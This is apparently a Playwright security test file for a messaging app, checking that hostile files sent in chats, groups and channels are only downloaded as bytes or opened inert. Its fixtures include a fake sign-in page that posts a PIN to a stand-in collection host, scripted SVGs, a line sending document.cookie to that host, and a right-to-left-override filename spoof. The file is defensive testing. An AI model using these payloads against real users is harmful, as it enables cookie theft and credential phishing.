import type { Browser, Download, Locator, Page } from '@playwright/test';
import type { DemoUser, DevServer } from '../devserver/index.ts';
import { AUNG, EMILY, FOOD, openChannel, scrollToPost } from './channel-paid-helpers.ts';
import {
  appTexts,
  demoUser,
  expect,
  openChat,
  type Person,
  showChatRow,
  signedInPhone,
  test,
} from './fixtures.ts';
import { pngBytes } from './media-fixtures.ts';

const t = appTexts.en;
const GROUP = 'Yangon Tea Circle';
const ROOM = '5000';

/** What a file's script leaves behind if it ever runs at the app's origin. */
const RAN = 'hostile-file-ran';

const phishingPage = `<!doctype html><title>Session expired</title>
<form action="https://collect.example/"><p>Session expired, sign in again</p><input type="password" name="pin"></form>
<img src="https://collect.example/pixel.png">
<script>localStorage.setItem('${RAN}', location.href); try { opener.postMessage('${RAN}', '*'); } catch {}</script>`;
const scriptedSvg = `<svg xmlns="http://www.w3.org/2000/svg" onload="localStorage.setItem('${RAN}', 'svg')">
<script>localStorage.setItem('${RAN}', 'svg script')</script><circle r="40" cx="50" cy="50"/></svg>`;
const script = `localStorage.setItem('${RAN}', 'js'); fetch('https://collect.example/?' + document.cookie);`;
const pdf =
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n';

interface PeerFile {
  /** The name the peer gives it. */
  name: string;
  /** The type the peer claims for it. */
  mime: string;
  body: Buffer;
  /** The name the app shows and saves it under. */
  shown: string;
}

/** A file only ever saved as plain bytes, whatever type its sender claims. */
type HostileFile = PeerFile & { kind: 'saved' };
/** A file that opens in a tab as the type the app picks by its name. */
type InertFile = PeerFile & { kind: 'opened'; opensAs: string };

const text = (body: string) => Buffer.from(body, 'utf8');
const hostile = (name: string, mime: string, body: string, shown = name): HostileFile => ({
  kind: 'saved',
  name,
  mime,
  body: text(body),
  shown,
});

const hostileFiles: HostileFile[] = [
  hostile('invoice.html', 'text/html', phishingPage),
  hostile('statement.html', 'application/pdf', phishingPage),
  hostile('badge.svg', 'image/svg+xml', scriptedSvg),
  hostile('sticker.svg', 'image/png', scriptedSvg),
  hostile('update.js', 'text/javascript', script),
  hostile('readme.js', 'text/plain', script),
  // Shown with the override, "receipt\u202Efdp.html" reads as "receiptlmth.pdf".
  hostile('receipt\u202Efdp.html', 'application/pdf', phishingPage, 'receiptfdp.html'),
];

const inertFiles: InertFile[] = [
  {
    kind: 'opened',
    name: 'menu.pdf',
    mime: 'text/html',
    body: text(pdf),
    shown: 'menu.pdf',
    opensAs: 'application/pdf',
  },
  {
    kind: 'opened',
    name: 'harbour.png',
    mime: 'image/svg+xml',
    body: pngBytes(120, 80, [2, 119, 189]),
    shown: 'harbour.png',
    opensAs: 'image/png',
  },
  // A page's markup named as text: the tab shows its source and runs none of it.
  {
    kind: 'opened',
    name: 'notes.txt',
    mime: 'text/html',
    body: text(phishingPage),
    shown: 'notes.txt',
    opensAs: 'text/plain',
  },
];

const everyFile: readonly (HostileFile | InertFile)[] = [...hostileFiles, ...inertFiles];

/** Where the peer sends: a friend, a group room, or a channel it posts in. */
type Target = { receiver_id: string } | { room_id: string } | { channel_id: string };

/**
 * The peer's own request, as a changed client would make it: any name, any claimed type. It goes
 * from the peer's page with the peer's session, to the paths the app itself sends files by.
 */
async function peerSends(peer: Person, devserver: DevServer, user: DemoUser, target: Target, file: PeerFile) {
  const channel = 'channel_id' in target;
  const path = channel ? 'channel/channel_post_create.php' : 'chatScreen/uploadFile.php';
  const fields: Record<string, string> = channel
    ? { ...target, type: 'file', caption: `${file.shown} as ${file.mime}` }
    : {
        ...target,
        tempId: `hostile-${file.name}-${file.mime}`,
        sender_id: user.id,
        size_bytes: String(file.body.length),
        mime: file.mime,
        file_name: file.name,
      };
  const reply = await peer.page.evaluate(
    async ({ address, token, fields, name, mime, bytes }) => {
      const form = new FormData();
      for (const [key, value] of Object.entries(fields)) form.append(key, value);
      const data = Uint8Array.from(atob(bytes), (c) => c.charCodeAt(0));
      form.append('file', new Blob([data], { type: mime }), name);
      const response = await fetch(address, {
        method: 'POST',
        headers: { Authorization: `Bearer ${token}` },
        body: form,
      });
      return (await response.json()) as { ok: boolean; error?: string };
    },
    {
      address: `${devserver.urls[0]}${path}`,
      token: user.token,
      fields,
      name: file.name,
      mime: file.mime,
      bytes: file.body.toString('base64'),
    },
  );
  expect(reply.ok, `${file.name} as ${file.mime}: ${JSON.stringify(reply)}`).toBe(true);
}

/** Every blob the victim's pages hand to `URL.createObjectURL`, by its file name, with its type. */
const BLOB_PROBE = `(() => {
  const made = [];
  const create = URL.createObjectURL.bind(URL);
  URL.createObjectURL = (blob) => {
    made.push({ name: blob instanceof File ? blob.name : '', type: blob.type });
    return create(blob);
  };
  window.__madeBlobs = made;
})();`;

function madeBlobs(page: Page): Promise<{ name: string; type: string }[]> {
  return page.evaluate(
    () => (window as unknown as { __madeBlobs: { name: string; type: string }[] }).__madeBlobs,
  );
}

/**
 * The attacker sends every file to `target` from a phone of its own; then the victim signs in on
 * hers, where every tab that opens is watched.
 */
async function attackerSendsAll(browser: Browser, devserver: DevServer, target: Target) {
  const user = demoUser(devserver, AUNG);
  const attacker = await signedInPhone(browser, devserver, user);
  for (const file of everyFile) await peerSends(attacker, devserver, user, target, file);
  const victim = await signedInPhone(browser, devserver, demoUser(devserver, EMILY), {
    prepare: async (context) => {
      await context.addInitScript(BLOB_PROBE);
    },
  });
  const tabs: Page[] = [];
  victim.context.on('page', (tab) => tabs.push(tab));
  return { victim, tabs };
}

/**
 * The victim taps "Open" on `row` of each file: a hostile one is downloaded under its safe name
 * as plain bytes and opens no tab; an inert one opens one tab, a blob of the app's type without
 * the app's window as its opener. No script of any file runs at the app's origin.
 */
async function openEach(
  victim: Person,
  tabs: Page[],
  rowOf: (file: PeerFile) => Promise<Locator>,
  shownNameOf: (row: Locator) => Promise<string | null>,
) {
  const opened: string[] = [];
  for (const file of everyFile) {
    const row = await rowOf(file);
    expect(await shownNameOf(row), `${file.name} as shown`).toBe(file.shown);
    const open = row.getByRole('button', { name: t.bubbleFileOpen, exact: true });
    if (file.kind === 'saved') {
      const download = victim.page.waitForEvent('download');
      await open.click();
      const saved = await download;
      expect(saved.suggestedFilename(), `${file.name} as ${file.mime}`).toBe(file.shown);
      expect(Buffer.compare(await readAll(saved), file.body)).toBe(0);
      const blob = (await madeBlobs(victim.page)).findLast((made) => made.name === file.shown);
      expect(blob?.type, `${file.name} as ${file.mime} saved as`).toBe('application/octet-stream');
      expect(tabs, `${file.name} as ${file.mime} opened no tab`).toHaveLength(opened.length);
    } else {
      const popup = victim.page.waitForEvent('popup');
      await open.click();
      const tab = await popup;
      await tab.waitForURL(/^blob:/);
      opened.push(file.name);
      expect(await tab.evaluate(() => window.opener), `${file.name}'s opener`).toBeNull();
      expect(await tab.evaluate(() => document.contentType), `${file.name} opens as`).toBe(file.opensAs);
      if (file.name === 'notes.txt') await expect(tab.locator('body')).toContainText('<script>');
      expect(await tab.evaluate((key) => localStorage.getItem(key), RAN)).toBeNull();
      await tab.close();
    }
  }
  expect(tabs).toHaveLength(inertFiles.length);
  expect(await victim.page.evaluate((key) => localStorage.getItem(key), RAN)).toBeNull();
  await expect(victim.page.getByRole('status')).toHaveCount(0);
}

async function readAll(download: Download): Promise<Buffer> {
  const stream = await download.createReadStream();
  const chunks: Buffer[] = [];
  for await (const chunk of stream) chunks.push(chunk as Buffer);
  return Buffer.concat(chunks);
}

/** The name a chat's file bubble shows. */
const chatTitle = (row: Locator) => row.locator('[data-file-bubble] span > span').first().textContent();

/** The chat rows of the peer's files, by the name it sent each under. */
function chatRows(victim: Person, devserver: DevServer, conversationKey: string) {
  return (file: PeerFile) => {
    const message = devserver.chat
      .messages(conversationKey)
      .find((m) => m.media.fileName === file.name && m.media.mime === file.mime);
    if (message === undefined) throw new Error(`${file.name} as ${file.mime} not sent`);
    return showChatRow(victim.page, String(message.id));
  };
}

test('a peer’s files in a chat: markup and scripts are only saved, under their safe names; a PDF, a picture and a text open inert', async ({
  browser,
  devserver,
}) => {
  test.setTimeout(120_000);
  const { victim, tabs } = await attackerSendsAll(browser, devserver, { receiver_id: EMILY });
  await openChat(victim.page, demoUser(devserver, AUNG).displayName);
  const rows = chatRows(victim, devserver, devserver.chat.conversationKey(EMILY, AUNG));

  // The override character is gone from what the bubble shows.
  const receipt = await rows(hostileFiles.at(-1) as HostileFile);
  await expect(receipt).not.toContainText('\u202E');
  await receipt.evaluate((row) => row.scrollIntoView({ block: 'end' }));
  await victim.page.screenshot({ path: test.info().outputPath('chat-hostile-files.png') });

  await openEach(victim, tabs, rows, chatTitle);
});

test('a peer’s files in a group: the same rule as in a chat', async ({ browser, devserver }) => {
  test.setTimeout(120_000);
  const { victim, tabs } = await attackerSendsAll(browser, devserver, { room_id: ROOM });
  await openChat(victim.page, GROUP);
  await openEach(victim, tabs, chatRows(victim, devserver, devserver.chat.roomKey(ROOM)), chatTitle);
  await victim.page.screenshot({ path: test.info().outputPath('group-hostile-files.png') });
});

test('a peer’s files in its channel’s posts: the same rule as in a chat', async ({ browser, devserver }) => {
  test.setTimeout(120_000);
  const { victim, tabs } = await attackerSendsAll(browser, devserver, { channel_id: FOOD });
  await openChannel(victim.page, devserver, FOOD);
  const postRow = (file: PeerFile) => {
    const post = devserver.state.channelPosts
      .of(FOOD)
      .find((p) => p.caption === `${file.shown} as ${file.mime}`);
    if (post === undefined) throw new Error(`${file.name} as ${file.mime} not posted`);
    return scrollToPost(victim.page, String(post.id));
  };
  await openEach(victim, tabs, postRow, (row) =>
    row.locator('[data-any-file-bubble]').getAttribute('data-any-file-bubble'),
  );
  await victim.page.screenshot({ path: test.info().outputPath('channel-hostile-files.png') });
});
